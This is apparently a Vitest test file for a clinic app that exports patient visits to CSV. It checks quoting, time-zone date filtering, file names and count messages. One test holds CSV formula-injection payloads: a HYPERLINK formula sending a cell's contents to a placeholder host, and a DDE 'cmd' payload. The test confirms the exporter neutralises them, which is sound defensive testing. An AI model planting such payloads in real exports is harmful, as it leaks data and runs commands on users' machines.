import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { EncounterListItem } from '../db/ClinicDatabase';
import { buildVisitsCsv, exportCountLine, visitStampCell, visitsCsvFileName } from './visitsCsv';
import { pastVisitEntry } from './PastVisitsScreen.fixture';

const previousZone = process.env.TZ;
beforeAll(() => {
  // One hour east of UTC in winter, two in summer: stamps near midnight change their day.
  process.env.TZ = 'Europe/Tirane';
});
afterAll(() => {
  process.env.TZ = previousZone;
});

/** The cells of one entry's line (for texts without quotes or line breaks). */
const cellsOf = (entry: EncounterListItem) => buildVisitsCsv([entry], '', '').csv.split('\n')[1]!.slice(1, -1).split('","');

describe('buildVisitsCsv', () => {
  it('writes the header and one quoted line per entry, newest first, LF between lines and none after the last', () => {
    const entries: EncounterListItem[] = [
      pastVisitEntry({
        id: 2,
        createdAt: '2025-01-14 23:30:00',
        patientName: 'Ëndrit Çela',
        phone: '+38344123456',
        subjective: 'Dhimbje koke, 3 ditë',
        objective: null,
        assessment: 'Migrenë',
        plan: 'He said "stop"\nrest, fluids',
        prescriptions: JSON.stringify([
          { drug: 'Ibuprofen', dose: '400mg', instructions: 'after meals' },
          // Written by an earlier release: frequency and duration, an empty instructions text.
          { drug: 'Paracetamol', dose: '500mg', frequency: '3x/day', duration: '5 days', instructions: '' },
        ]),
      }),
      pastVisitEntry({ id: 1, createdAt: '2025-01-10 08:05:00', patientName: 'Arta', phone: '044', prescriptions: '{not json' }),
    ];

    const { csv, count } = buildVisitsCsv(entries, '', '');

    expect(count).toBe(2);
    expect(csv).toBe(
      '"Date & Time","Patient","Phone","Subjective","Objective","Assessment","Plan","Prescriptions"\n' +
        '"15/01/2025 00:30","Ëndrit Çela","+38344123456","Dhimbje koke, 3 ditë","","Migrenë",' +
        '"He said ""stop""\nrest, fluids","Ibuprofen 400mg after meals; Paracetamol 500mg 3x/day 5 days"\n' +
        '"10/01/2025 09:05","Arta","044","","","","",""',
    );
  });

  it('puts an apostrophe before every cell that starts like a formula, and keeps a phone of "+" and digits', () => {
    const entry = pastVisitEntry({
      patientName: '=HYPERLINK("http://x/?d="&B2,"Click")',
      phone: '+38344123456',
      subjective: "+cmd|' /C calc'!A0",
      objective: '@SUM(A1:A9)',
      assessment: '-2+3',
      plan: '\tTab',
      prescriptions: JSON.stringify([{ drug: '=1+2', dose: '400mg' }]),
    });
    expect(buildVisitsCsv([entry], '', '').csv.split('\n')[1]).toBe(
      `"${visitStampCell(entry.createdAt)}","'=HYPERLINK(""http://x/?d=""&B2,""Click"")","+38344123456",` +
        `"'+cmd|' /C calc'!A0","'@SUM(A1:A9)","'-2+3","'\tTab","'=1+2 400mg"`,
    );
  });

  it.each([
    { value: '\r=1+1', cell: "'\r=1+1" },
    { value: ' =1+1', cell: ' =1+1' },
    { value: 'Arta -Krasniqi', cell: 'Arta -Krasniqi' },
    { value: "'=quoted already", cell: "'=quoted already" },
    { value: '', cell: '' },
  ])('writes the name $value as $cell', ({ value, cell }) => {
    expect(cellsOf(pastVisitEntry({ patientName: value }))[1]).toBe(cell);
  });

  it.each([
    { phone: '+38344123456', cell: '+38344123456' },
    { phone: '044123456', cell: '044123456' },
    { phone: '+383 44 123', cell: "'+383 44 123" },
    { phone: '+1+1', cell: "'+1+1" },
    { phone: '-1', cell: "'-1" },
    { phone: '=1', cell: "'=1" },
  ])('writes the phone $phone as $cell', ({ phone, cell }) => {
    expect(cellsOf(pastVisitEntry({ phone }))[2]).toBe(cell);
  });

  it.each([
    { stored: null, what: 'null' },
    { stored: '', what: 'an empty text' },
    { stored: 'null', what: 'JSON null' },
    { stored: '"Ibuprofen"', what: 'a JSON text' },
    { stored: '{"drug":"Ibuprofen","dose":"1"}', what: 'an object, not a list' },
    { stored: '[null, "Ibuprofen", 7]', what: 'a list of no items' },
  ])('gives an empty prescriptions cell for $what', ({ stored }) => {
    const { csv } = buildVisitsCsv([pastVisitEntry({ prescriptions: stored })], '', '');
    expect(csv.split('\n')[1]).toMatch(/,""$/);
  });

  // Stamps are UTC; the filter compares the local day the "Date & Time" cell shows.
  const stamps: Record<string, string> = {
    lateOn14th: '2025-01-14 22:59:59', // 14/01 23:59 local
    earlyOn15th: '2025-01-14 23:30:00', // 15/01 00:30 local
    on16th: '2025-01-16 12:00:00',
    summerOn15th: '2025-07-14 22:30:00', // 15/07 00:30 local (two hours east in summer)
    unreadable: '14/01/2025',
  };
  const entries = Object.entries(stamps).map(([name, createdAt], index) =>
    pastVisitEntry({ id: index + 1, patientName: name, createdAt }),
  );

  it.each([
    { from: '', to: '', kept: ['lateOn14th', 'earlyOn15th', 'on16th', 'summerOn15th', 'unreadable'] },
    { from: '2025-01-15', to: '', kept: ['earlyOn15th', 'on16th', 'summerOn15th'] },
    { from: '', to: '2025-01-14', kept: ['lateOn14th'] },
    { from: '', to: '2025-01-15', kept: ['lateOn14th', 'earlyOn15th'] },
    { from: '2025-01-15', to: '2025-01-15', kept: ['earlyOn15th'] },
    { from: '2025-07-15', to: '2025-07-15', kept: ['summerOn15th'] },
    { from: '', to: '2025-07-14', kept: ['lateOn14th', 'earlyOn15th', 'on16th'] },
    { from: '2025-01-16', to: '2025-01-15', kept: [] },
  ])('keeps $kept for From "$from" and To "$to"', ({ from, to, kept }) => {
    const { csv, count } = buildVisitsCsv(entries, from, to);
    expect(count).toBe(kept.length);
    const patients = csv
      .split('\n')
      .slice(1)
      .map((line) => line.split(',')[1]);
    expect(patients).toEqual(kept.map((name) => `"${name}"`));
  });
});

describe('the "Date & Time" cell', () => {
  it.each([
    { stored: '2025-01-14 23:30:00', shown: '15/01/2025 00:30' },
    { stored: '2025-01-15 08:05:59', shown: '15/01/2025 09:05' },
    { stored: '2025-06-30 22:05:00', shown: '01/07/2025 00:05' },
    { stored: '2025-12-31 22:59:00', shown: '31/12/2025 23:59' },
    { stored: '2025-13-45 10:00:00', shown: '2025-13-45 10:00:00' },
    { stored: 'soon', shown: 'soon' },
    { stored: '', shown: '' },
  ])('shows $stored as "$shown"', ({ stored, shown }) => {
    expect(visitStampCell(stored)).toBe(shown);
  });
});

describe('the export file and its count line', () => {
  it.each([
    { from: '', to: '', name: 'visits-all.csv' },
    { from: '2025-01-01', to: '', name: 'visits-2025-01-01.csv' },
    { from: '', to: '2025-01-31', name: 'visits-2025-01-31.csv' },
    { from: '2025-01-01', to: '2025-01-31', name: 'visits-2025-01-01_2025-01-31.csv' },
  ])('names the file $name', ({ from, to, name }) => {
    expect(visitsCsvFileName(from, to)).toBe(name);
  });

  it.each([
    { entries: 0, line: '0 encounters will be exported. Leave dates blank to export all.' },
    { entries: 1, line: '1 encounter will be exported. Leave dates blank to export all.' },
    { entries: 25, line: '25 encounters will be exported. Leave dates blank to export all.' },
  ])('counts $entries entries and writes as many lines after the header', ({ entries, line }) => {
    const set = Array.from({ length: entries }, (_, index) => pastVisitEntry({ id: index + 1 }));
    const { csv, count } = buildVisitsCsv(set, '', '');
    expect(exportCountLine(count)).toBe(line);
    expect(csv.split('\n')).toHaveLength(entries + 1);
  });
});
